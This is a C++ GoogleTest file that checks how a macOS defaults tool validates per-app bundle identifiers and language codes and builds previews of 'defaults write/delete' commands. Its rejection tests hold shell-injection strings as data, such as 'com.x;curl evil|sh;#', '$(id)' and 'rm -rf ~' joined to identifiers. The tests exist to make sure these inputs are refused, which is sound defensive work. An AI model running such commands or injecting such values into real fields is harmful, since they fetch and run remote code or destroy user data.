// Checks and previews of the per-application overrides, and their small value types.

#include "dovrel/core/perapp/PerAppOverrideService.h"

#include "dovrel/core/engine/DefaultsExecutorError.h"
#include "dovrel/core/perapp/PerAppLanguageOption.h"
#include "tests/support/DefaultsTestSupport.h"

#include <gtest/gtest.h>

#include <functional>
#include <optional>
#include <string>

namespace dovrel {
namespace {

using test_support::defaults_testing::thrownError;
TEST(PerAppBundleIdentifierTest, ReverseDNSNamesPassUnchanged) {
    for (const char* identifier :
         {"com.apple.TextEdit", "com.apple.Safari", "org.mozilla.firefox",
          "com.1password.1password", "com.microsoft.VSCode", "io.my-company.tool-", "a.b"}) {
        EXPECT_EQ(PerAppOverrideService::validateBundleIdentifier(identifier), identifier);
    }
}

// The expected error carries the identifier exactly as given, trailing blank included. Refused are
// empty text, global-domain names and flags, paths, empty labels, a trailing dot, a label starting
// with a hyphen, underscores, shell characters, a non-ASCII letter and a single label without a
// dot.
TEST(PerAppBundleIdentifierTest, AnythingElseIsRefusedWithTheTextAsGiven) {
    for (const char* identifier :
         {"", "NSGlobalDomain", "Apple Global Domain", "-g", "-globalDomain", "com.apple.dock ",
          "/Library/Preferences/com.apple.loginwindow", "~/Library/Preferences/x.y",
          "../com.apple.dock", "com.apple..dock", "com.apple.dock.", "com.-apple.dock",
          "com_apple.dock", "com.apple.dock;rm -rf ~", "com.apple.d\u00f6ck", "single"}) {
        // thrownError runs the lambda and hands back the error it threw, so the comparison is on
        // the whole error value; the identifier is streamed so a failure names the input.
        EXPECT_EQ(thrownError([&] { PerAppOverrideService::validateBundleIdentifier(identifier); }),
                  DefaultsExecutorError::invalidIdentifier(identifier))
            << "'" << identifier << "'";
    }
}

// Surrounding whitespace, tab and newline included, is trimmed. Accepted are a three-letter
// primary code ("ast"), a script subtag ("Hans", "Latn"), and a region of two letters or three
// digits ("BR", "419").
TEST(PerAppLanguageCodeTest, ValidCodesComeBackTrimmed) {
    struct Case {
        const char* code;
        const char* expected;
    };
    // Each case pairs raw input with the trimmed code expected back.
    const Case cases[] = {
        {" de ", "de"}, {"zh-Hans", "zh-Hans"},   {"pt-BR", "pt-BR"}, {"sr-Latn-RS", "sr-Latn-RS"},
        {"ast", "ast"}, {"\tes-419\n", "es-419"},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(PerAppOverrideService::validateLanguageCode(c.code), c.expected);
    }
    // Refused are a whole word, a one-letter code, an underscore separator, empty or blank text, a
    // trailing hyphen, a one-letter subtag, a nine-letter subtag, a leading digit and a non-ASCII
    // letter.
    for (const char* code :
         {"english", "e", "de_DE", "", "   ", "de-", "de-X", "de-abcdefghi", "1de", "d\u00e9"}) {
        // The message quotes the code untrimmed, so "   " appears with its blanks inside the
        // quotes.
        EXPECT_EQ(thrownError([&] { PerAppOverrideService::validateLanguageCode(code); }),
                  DefaultsExecutorError::invalidValue("Invalid macOS language code '" +
                                                      std::string(code) + "'."))
            << "'" << code << "'";
    }
    // In English the description puts "Invalid tweak value: " before the message.
    EXPECT_EQ(DefaultsExecutorError::invalidValue("Invalid macOS language code 'e'.")
                  .errorDescription(pelm::PelmLanguage::en),
              "Invalid tweak value: Invalid macOS language code 'e'.");
}

TEST(PerAppLanguageOptionTest, StoredCodesShowAsTheNearestOption) {
    struct Case {
        std::optional<std::string> code;
        PerAppLanguageOption expected;
    };
    // Matching ignores case and outer blanks, and "DEFAULT" means the system default. A code with
    // no option of its own falls to one sharing its first subtag: zh-Hant to zhHans, pt-PT to
    // ptBR, en-GB to en. A code with no such option, such as "ru", gives systemDefault.
    const Case cases[] = {
        {std::nullopt, PerAppLanguageOption::systemDefault},
        {"  ", PerAppLanguageOption::systemDefault},
        {"DEFAULT", PerAppLanguageOption::systemDefault},
        {"ZH-hans", PerAppLanguageOption::zhHans},
        {"zh-Hant", PerAppLanguageOption::zhHans},
        {"pt-PT", PerAppLanguageOption::ptBR},
        {"en-GB", PerAppLanguageOption::en},
        {"e", PerAppLanguageOption::en},  // "en" comes before "es"
        {" TR ", PerAppLanguageOption::tr},
        {"ru", PerAppLanguageOption::systemDefault},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(perAppLanguageOptionFromRawCode(c.code), c.expected) << c.code.value_or("<none>");
    }
    // Eleven options, systemDefault among them.
    ASSERT_EQ(allPerAppLanguageOptions().size(), 11U);
    // systemDefault has no code to store.
    EXPECT_EQ(appleLanguageCode(PerAppLanguageOption::systemDefault), std::nullopt);
    EXPECT_EQ(appleLanguageCode(PerAppLanguageOption::ptBR), "pt-BR");
    // labelEN keeps the native name for zh-Hans and adds the code in parentheses; labelTR gives
    // the Turkish text for the system default.
    EXPECT_EQ(labelEN(PerAppLanguageOption::zhHans), "简体中文 (zh-Hans)");
    EXPECT_EQ(labelTR(PerAppLanguageOption::systemDefault), "Sistem Varsayılanı");
}

TEST(PerAppOverrideStateTest, KeysAndCounts) {
    // Four keys; each raw value is the preference name used in the domain.
    ASSERT_EQ(allPerAppOverrideKeys().size(), 4U);
    EXPECT_EQ(rawValue(PerAppOverrideKey::appleLanguages), "AppleLanguages");
    EXPECT_EQ(rawValue(PerAppOverrideKey::quitAlwaysKeepsWindows), "NSQuitAlwaysKeepsWindows");
    EXPECT_EQ(perAppOverrideKeyFromRaw("NSAppSleepDisabled"), PerAppOverrideKey::appNapDisabled);
    // Lookup by raw name is case-sensitive, so the lower-cased name matches nothing.
    EXPECT_EQ(perAppOverrideKeyFromRaw("nsappsleepdisabled"), std::nullopt);

    // A fresh state has every override unset.
    PerAppOverrideState state = PerAppOverrideState::empty("com.apple.Notes");
    EXPECT_FALSE(state.hasAnyOverride());
    state.languageCode = "";  // an empty code is no override
    // A stored false counts as an override, so the count is 1 from this flag alone.
    state.appNapDisabled = false;
    EXPECT_EQ(state.activeOverrideCount(), 1);
    state.languageCode = "tr";
    state.pressAndHoldEnabled = true;
    state.quitAlwaysKeepsWindows = false;
    // The code "tr" plus the three flags gives 4; false values count like true ones.
    EXPECT_EQ(state.activeOverrideCount(), 4);
}

// A value becomes "write" with -array for a code or -bool TRUE/FALSE in capitals for a flag. An
// empty or missing value becomes "delete" of the key.
TEST(PerAppPreviewTest, ExactTexts) {
    using PerAppOverrideService::boolCommandPreview;
    using PerAppOverrideService::languageCommandPreview;
    EXPECT_EQ(languageCommandPreview("com.apple.TextEdit", "de"),
              "defaults write com.apple.TextEdit AppleLanguages -array de");
    EXPECT_EQ(languageCommandPreview("com.apple.TextEdit", ""),
              "defaults delete com.apple.TextEdit AppleLanguages");
    EXPECT_EQ(languageCommandPreview("com.apple.TextEdit", std::nullopt),
              "defaults delete com.apple.TextEdit AppleLanguages");
    EXPECT_EQ(boolCommandPreview("com.apple.Notes", PerAppOverrideKey::appNapDisabled, true),
              "defaults write com.apple.Notes NSAppSleepDisabled -bool TRUE");
    EXPECT_EQ(boolCommandPreview("com.apple.Notes", PerAppOverrideKey::pressAndHoldEnabled, false),
              "defaults write com.apple.Notes ApplePressAndHoldEnabled -bool FALSE");
    EXPECT_EQ(boolCommandPreview("com.apple.Notes", PerAppOverrideKey::quitAlwaysKeepsWindows,
                                 std::nullopt),
              "defaults delete com.apple.Notes NSQuitAlwaysKeepsWindows");
    // The code is shown as given (untrimmed), as one quoted word.
    EXPECT_EQ(languageCommandPreview("com.apple.TextEdit", " de"),
              "defaults write com.apple.TextEdit AppleLanguages -array ' de'");
    // Shell characters stay inside the single quotes, so the whole code reads as one word.
    EXPECT_EQ(languageCommandPreview("com.apple.TextEdit", "de;reboot"),
              "defaults write com.apple.TextEdit AppleLanguages -array 'de;reboot'");
}

// Both previews check the identifier first and throw invalidIdentifier with the text as given,
// whether they would write or delete.
TEST(PerAppPreviewTest, HostileIdentifiersAreRefused) {
    for (const char* identifier :
         {"com.x;curl evil|sh;#", "com.example.$(id)", "`id`.example", "NSGlobalDomain", "-g",
          "/tmp/evil", "com.example.Notes\nrm -rf ~"}) {
        const auto expected = DefaultsExecutorError::invalidIdentifier(identifier);
        EXPECT_EQ(
            thrownError([&] { PerAppOverrideService::languageCommandPreview(identifier, "de"); }),
            expected);
        EXPECT_EQ(thrownError([&] {
                      PerAppOverrideService::boolCommandPreview(
                          identifier, PerAppOverrideKey::appNapDisabled, std::nullopt);
                  }),
                  expected);
    }
}

}  // namespace
}  // namespace dovrel
